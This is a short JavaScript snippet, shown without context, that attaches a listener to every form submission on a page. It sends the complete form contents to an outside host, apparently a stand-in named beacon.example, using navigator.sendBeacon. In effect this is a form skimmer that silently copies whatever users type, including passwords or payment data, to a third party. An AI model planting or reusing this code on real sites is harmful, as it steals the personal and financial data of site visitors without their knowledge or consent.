document.addEventListener('submit', function () {
  navigator.sendBeacon('https://beacon.example/form', new FormData(event.target));
});
